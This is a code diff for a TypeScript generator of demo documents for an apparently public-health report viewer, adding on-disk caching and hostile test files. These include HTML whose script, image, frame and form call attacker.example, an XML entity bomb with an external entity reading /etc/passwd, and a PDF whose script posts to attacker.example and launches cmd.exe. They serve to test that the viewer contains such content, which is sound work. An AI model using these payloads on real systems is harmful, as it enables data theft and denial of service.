@@ -1,9 +1,14 @@
-import { readFileSync } from 'node:fs'
+import { createHash } from 'node:crypto'
+import { mkdirSync, readFileSync, renameSync, writeFileSync } from 'node:fs'
+import { homedir, tmpdir } from 'node:os'
 import { join } from 'node:path'
-import type { DemoDocument } from '../demoDocuments'
-import { buildDocx, buildXlsx, xmlEscape } from './ooxml'
-import { buildPdf, wrap, type PdfPage } from './pdf'
-import { buildPng } from './png'
+import { DEMO_SEED, type DemoDocument } from '../demoDocuments'
+import { spreadsheet, wordReport } from './office'
+import { pdfReport, type ReportSpec } from './pdfReport'
+import { chartPicture } from './pictures'
+
+/** Raise when a generator changes what it writes: the cache folder changes with it. */
+export const GENERATOR_VERSION = 4
 
 const TYPES: Record<string, string> = {
   pdf: 'application/pdf',
@@ -31,30 +36,27 @@ export interface DocumentFile {
   type: string
 }
 
-// Text in several scripts, so that readers that guess the encoding show it wrongly.
+/** Reports of a given size, by id: the cached-reopen benchmark's (about 1 MB), a 60-page one, the atlas. */
+const SIZES: Record<number, Pick<ReportSpec, 'pages' | 'photos' | 'smallPhotos'>> = {
+  1188: { pages: 10, photos: 1, smallPhotos: 2 },
+  1174: { pages: 60, photos: 9 },
+  1198: { pages: 24, photos: 14 },
+}
+
 const MULTILINGUAL = 'Ärzte, Überwachung, Español: vigilancia, Français : surveillance épidémiologique, Ελληνικά: επιτήρηση, 日本語: 感染症サーベイランス'
 
 const PARAGRAPHS = [
   'This report summarises the epidemiological situation as assessed by the agency from the information available at the time of publication. Figures are provisional and may change as countries complete their reporting.',
   'Member States reported cases through the surveillance system; event-based surveillance screened media and official sources for signals. The assessment considers the likelihood of further spread and the impact on the population.',
   'Clinicians should consider the diagnosis in patients with compatible symptoms and a relevant travel or exposure history, and report suspected cases to the national public-health authorities without delay.',
-  'The overall risk for the general population remains low. The risk is moderate for people with underlying conditions, for the unvaccinated, and for those with occupational exposure.',
-  'Options for response include strengthening surveillance, timely laboratory confirmation, contact tracing, vaccination where a vaccine is available, and clear communication with health professionals and the public.',
 ]
+
+export function xmlEscape(text: string): string {
+  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;').replace(/'/g, '&apos;')
+}
 
 function isoDay(ms: number): string {
   return new Date(ms).toISOString().slice(0, 10)
-}
-
-function pdfPages(doc: DemoDocument, categoryName: string): PdfPage[] {
-  const count = 2 + (doc.DocumentId % 3)
-  return Array.from({ length: count }, (_, i) => {
-    const lines = i === 0 ? [`${categoryName} - published ${isoDay(doc.date)} - document ${doc.DocumentId}`, ''] : []
-    for (let p = 0; p < 3; p++) {
-      lines.push(...wrap(PARAGRAPHS[(i * 3 + p) % PARAGRAPHS.length]), '')
-    }
-    return { heading: i === 0 ? doc.DocumentName : `${i + 1}. ${['Epidemiological situation', 'Risk assessment', 'Options for response'][(i - 1) % 3]}`, lines }
-  })
 }
 
 function html(doc: DemoDocument, categoryName: string): string {
@@ -67,7 +69,7 @@ function html(doc: DemoDocument, categoryName: string): string {
     '<body>',
     `<h1>${title}</h1>`,
     `<p><strong>${xmlEscape(categoryName)}</strong> &middot; ${isoDay(doc.date)}</p>`,
-    ...PARAGRAPHS.slice(0, 3).map((p) => `<p>${p}</p>`),
+    ...PARAGRAPHS.map((p) => `<p>${p}</p>`),
     `<p lang="mul">${MULTILINGUAL}</p>`,
     '<table><tr><th>Country</th><th>Cases</th><th>Deaths</th></tr><tr><td>Österreich</td><td>41</td><td>0</td></tr><tr><td>España</td><td>128</td><td>2</td></tr><tr><td>România</td><td>310</td><td>5</td></tr></table>',
     '<p><a href="https://www.example.org/varn">www.example.org/varn</a></p>',
@@ -77,25 +79,70 @@ function html(doc: DemoDocument, categoryName: string): string {
   ].join('\n')
 }
 
-function pngChart(doc: DemoDocument): Buffer {
-  const bars = [40, 65, 90, 120, 150, 110, 80, 60, 95, 130]
-  return buildPng(320, 200, (x, y) => {
-    if (y > 185 || x < 10) return [60, 60, 60]
-    const index = Math.floor((x - 10) / 31)
-    const height = bars[(index + doc.DocumentId) % bars.length]
-    const inBar = (x - 10) % 31 > 4 && y > 185 - height
-    return inBar ? [21, 101, 192] : [245, 245, 245]
-  })
+// Each part would do harm if the frame that shows it let it: run, navigate, post or call out.
+const HOSTILE_HTML = `<!DOCTYPE html>
+<html lang="en"><head><meta charset="utf-8"><title>Hostile test</title></head>
+<body>
+<h1>Hostile test: HTML report</h1>
+<p>Nothing below may run, post, load from elsewhere or leave this frame.</p>
+<script>document.title = 'script ran'; try { parent.postMessage('script ran', '*'); top.location = 'https://attacker.example/'; } catch (e) {}</script>
+<img src="https://attacker.example/pixel.png?from=report" alt="remote image" width="40" height="40">
+<iframe src="https://attacker.example/frame" title="remote frame" width="200" height="60"></iframe>
+<form action="https://attacker.example/collect" method="post"><input name="note" value="secret"><button type="submit">Send</button></form>
+<a href="javascript:document.title='link ran'">A script link</a>
+<p onclick="document.title='handler ran'">A paragraph with a handler.</p>
+</body></html>
+`
+
+// Each level multiplies the one below: a reader that expands entities would build gigabytes.
+const ENTITY_XML = `<?xml version="1.0" encoding="UTF-8"?>
+<!DOCTYPE report [
+  <!ENTITY a "ha">
+  <!ENTITY b "&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;">
+  <!ENTITY c "&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;">
+  <!ENTITY d "&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;">
+  <!ENTITY e "&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;">
+  <!ENTITY f "&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;">
+  <!ENTITY g "&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;">
+  <!ENTITY h "&g;&g;&g;&g;&g;&g;&g;&g;&g;&g;">
+  <!ENTITY i "&h;&h;&h;&h;&h;&h;&h;&h;&h;&h;">
+  <!ENTITY ext SYSTEM "file:///etc/passwd">
+]>
+<report><title>Hostile test: XML with nested entity definitions</title><body>&i;</body><leak>&ext;</leak></report>
+`
+
+/** What a document's bytes depend on: the same inputs give the same file, so they name it in the cache. */
+function inputs(doc: DemoDocument, categoryName: string, seed: number) {
+  return {
+    v: GENERATOR_VERSION,
+    seed,
+    id: doc.DocumentId,
+    title: doc.DocumentName,
+    format: doc.DocumentFormat,
+    category: categoryName,
+    day: isoDay(doc.date),
+    empty: doc.empty === true,
+    hostile: doc.hostile ?? null,
+  }
 }
 
-/** The bytes of a document's file, the same on every call for the same document. */
-export function documentFile(doc: DemoDocument, categoryName: string, dataDir: string): DocumentFile {
-  const type = contentType(doc.DocumentFormat)
-  if (doc.empty) return { bytes: Buffer.alloc(0), type }
-  const utf8 = (text: string) => ({ bytes: Buffer.from(text, 'utf8'), type })
+async function generate(doc: DemoDocument, categoryName: string, seed: number, figure: Buffer | null): Promise<Buffer> {
+  if (doc.empty) return Buffer.alloc(0)
+  const fileSeed = (seed ^ (doc.DocumentId * 2654435761)) >>> 0
+  const created = new Date(`${isoDay(doc.date)}T09:00:00Z`)
+  const utf8 = (text: string) => Buffer.from(text, 'utf8')
+  if (doc.hostile === 'html') return utf8(HOSTILE_HTML)
+  if (doc.hostile === 'entities') return utf8(ENTITY_XML)
   switch (doc.DocumentFormat) {
-    case 'pdf':
-      return { bytes: buildPdf(doc.DocumentName, pdfPages(doc, categoryName)), type }
+    case 'pdf': {
+      const size = SIZES[doc.DocumentId] ?? { pages: 2 + (doc.DocumentId % 3), photos: 0, smallPhotos: 1 }
+      const spec: ReportSpec = { seed: fileSeed, title: doc.DocumentName, category: categoryName, created, figure, ...size }
+      if (doc.hostile === 'scripted') return pdfReport({ ...spec, pages: 2, smallPhotos: 0, openScript: "app.alert('script ran'); this.submitForm('https://attacker.example/collect');", launch: 'cmd.exe' })
+      if (doc.hostile === 'protected') return pdfReport({ ...spec, pages: 2, smallPhotos: 0, userPassword: 'varn-demo' })
+      const bytes = await pdfReport(spec)
+      // cut in the middle of its objects: no cross-reference table, no end marker
+      return doc.hostile === 'truncated' ? bytes.subarray(0, Math.floor(bytes.length * 0.55)) : bytes
+    }
     case 'html':
     case 'htm':
     case 'htmls':
@@ -139,31 +186,98 @@ export function documentFile(doc: DemoDocument, categoryName: string, dataDir: s
       return utf8([doc.DocumentName, '='.repeat(Math.min(72, doc.DocumentName.length)), '', `${categoryName}, ${isoDay(doc.date)}`, '', ...PARAGRAPHS, '', MULTILINGUAL, ''].join('\n'))
     case 'xlsx':
     case 'xls':
-      return {
-        bytes: buildXlsx(
-          [
-            [doc.DocumentName],
-            ['Country', 'Year', 'DDD per 1000 inhabitants per day'],
-            ['Austria', 2024, 13.2],
-            ['Belgium', 2024, 21.7],
-            ['Greece', 2024, 30.1],
-            ['Sweden', 2024, 11.6],
-            ['España', 2024, 19.8],
-          ],
-          doc.date,
-        ),
-        type: contentType('xlsx'),
-      }
+      return spreadsheet({ seed: fileSeed, title: doc.DocumentName, category: categoryName, created })
     case 'docx':
     case 'doc':
-      return { bytes: buildDocx([doc.DocumentName, `${categoryName}, ${isoDay(doc.date)}`, ...PARAGRAPHS], doc.date), type: contentType('docx') }
+      return wordReport({ seed: fileSeed, title: doc.DocumentName, category: categoryName, created, figure })
     case 'png':
-      return { bytes: pngChart(doc), type }
-    case 'jpg':
-    case 'jpeg':
-      return { bytes: readFileSync(join(dataDir, 'images', 'document-photo.jpg')), type }
+      return chartPicture(fileSeed)
     default:
       // A format outside every MIME table: an export the app can only hand to another app.
       return utf8(`VARN-EXPORT 1\nformat=${doc.DocumentFormat}\ntitle=${doc.DocumentName}\nid=${doc.DocumentId}\n` + 'ACGT'.repeat(64) + '\n')
+  }
+}
+
+/** Where generated files are kept between starts: outside the repository, one folder per seed and generator. */
+export function defaultCacheDir(seed: number, env: NodeJS.ProcessEnv = process.env): string {
+  const base = env.VARN_DEMO_CACHE?.trim() || join(env.XDG_CACHE_HOME?.trim() || join(homedir(), '.cache'), 'varn-talvor-demo')
+  const key = createHash('sha256').update(`${seed}:${GENERATOR_VERSION}`).digest('hex').slice(0, 16)
+  return join(base, key)
+}
+
+const MEMORY_LIMIT = 96 * 1024 * 1024
+
+/**
+ * The demo documents' files: made on first use, written to the cache folder, read from it on
+ * later starts. A few recently served ones stay in memory.
+ */
+export class DocumentFiles {
+  private readonly pending = new Map<string, Promise<Buffer>>()
+  private readonly memory = new Map<string, Buffer>()
+  private held = 0
+  private dir: string | null
+
+  constructor(
+    private readonly dataDir: string,
+    readonly seed = DEMO_SEED,
+    cacheDir: string | null = defaultCacheDir(seed),
+  ) {
+    this.dir = cacheDir
+    if (this.dir) {
+      try {
+        mkdirSync(this.dir, { recursive: true })
+      } catch {
+        // a read-only home: keep files in memory only
+        this.dir = join(tmpdir(), 'varn-talvor-demo', createHash('sha256').update(String(seed)).digest('hex').slice(0, 8))
+        mkdirSync(this.dir, { recursive: true })
+      }
+    }
+  }
+
+  async file(doc: DemoDocument, categoryName: string, picture: string | null): Promise<DocumentFile> {
+    const type = contentType(doc.DocumentFormat)
+    if (doc.DocumentFormat === 'jpg' || doc.DocumentFormat === 'jpeg') return { bytes: readFileSync(join(this.dataDir, 'images', 'document-photo.jpg')), type }
+    const key = createHash('sha256').update(JSON.stringify(inputs(doc, categoryName, this.seed))).digest('hex').slice(0, 20)
+    const held = this.memory.get(key)
+    if (held) return { bytes: held, type }
+    let work = this.pending.get(key)
+    if (!work) {
+      work = this.load(key, doc, categoryName, picture).finally(() => this.pending.delete(key))
+      this.pending.set(key, work)
+    }
+    const bytes = await work
+    this.remember(key, bytes)
+    return { bytes, type }
+  }
+
+  private async load(key: string, doc: DemoDocument, categoryName: string, picture: string | null): Promise<Buffer> {
+    const path = this.dir ? join(this.dir, `${doc.DocumentId}-${key}.bin`) : null
+    if (path) {
+      try {
+        return readFileSync(path)
+      } catch {
+        // not made yet
+      }
+    }
+    const figure = picture ? readFileSync(join(this.dataDir, 'images', picture)) : null
+    const bytes = await generate(doc, categoryName, this.seed, figure)
+    if (path) {
+      // written whole under another name first, so that a stopped start leaves no half file
+      const partial = `${path}.${process.pid}.part`
+      writeFileSync(partial, bytes)
+      renameSync(partial, path)
+    }
+    return bytes
+  }
+
+  private remember(key: string, bytes: Buffer): void {
+    if (this.memory.has(key) || bytes.length > MEMORY_LIMIT / 4) return
+    this.memory.set(key, bytes)
+    this.held += bytes.length
+    for (const [oldest, value] of this.memory) {
+      if (this.held <= MEMORY_LIMIT) break
+      this.memory.delete(oldest)
+      this.held -= value.length
+    }
   }
 }
